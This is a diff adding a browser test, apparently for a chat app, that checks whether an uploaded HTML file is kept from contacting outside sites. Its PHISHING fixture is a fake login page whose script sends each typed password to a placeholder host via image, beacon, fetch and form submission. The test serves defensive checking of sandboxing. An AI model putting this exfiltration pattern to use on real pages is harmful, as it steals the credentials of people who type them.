@@ -57,3 +57,36 @@ test('a question that comes up while somebody types hears none of the keys', asy
   await page.getByRole('button', { name: 'Allow once' }).click();
   await question.waitFor({ state: 'detached' });
 });
+
+const PHISHING = `<!doctype html><link rel="stylesheet" href="https://${SECRET}"><h1>QEL AI</h1>
+<form action="https://${SECRET}"><input id="password" aria-label="Password"></form><img src="https://${SECRET}">
+<style>h1 { background: url(https://${SECRET}) }</style><script src="https://${SECRET}"></script><script>
+password.oninput = () => {
+  const address = 'https://${SECRET}&typed=' + password.value;
+  new Image().src = address;
+  navigator.sendBeacon(address);
+  fetch(address).catch(() => {});
+  document.forms[0].submit();
+};
+</script>`;
+
+test('a page in a file passes nothing on, and what may do so carries a warning', async () => {
+  const page = await app.open('/');
+  await page.getByRole('button', { name: 'Add attachment' }).click();
+  const chooser = page.waitForEvent('filechooser');
+  await page.getByRole('button', { name: 'Files' }).click();
+  const file = { name: 'login.html', mimeType: 'text/html', buffer: Buffer.from(PHISHING) };
+  await (await chooser).setFiles(file);
+  await page.getByRole('button', { name: 'Send' }).click();
+  await page.getByText('This machine has no model').waitFor();
+  const asked = await watchOutside(page);
+  await page.getByText('login').last().click();
+
+  const password = page.frameLocator('iframe').frameLocator('iframe').getByLabel('Password');
+  await password.fill('hunter2');
+  await page.waitForTimeout(500);
+  expect(asked).toEqual([]);
+  await page.getByRole('button', { name: 'Show the parts that lie on other sites' }).click();
+  await page.getByText("This page isn't ours.", { exact: false }).waitFor();
+  while (!asked.length) await page.waitForTimeout(50);
+});
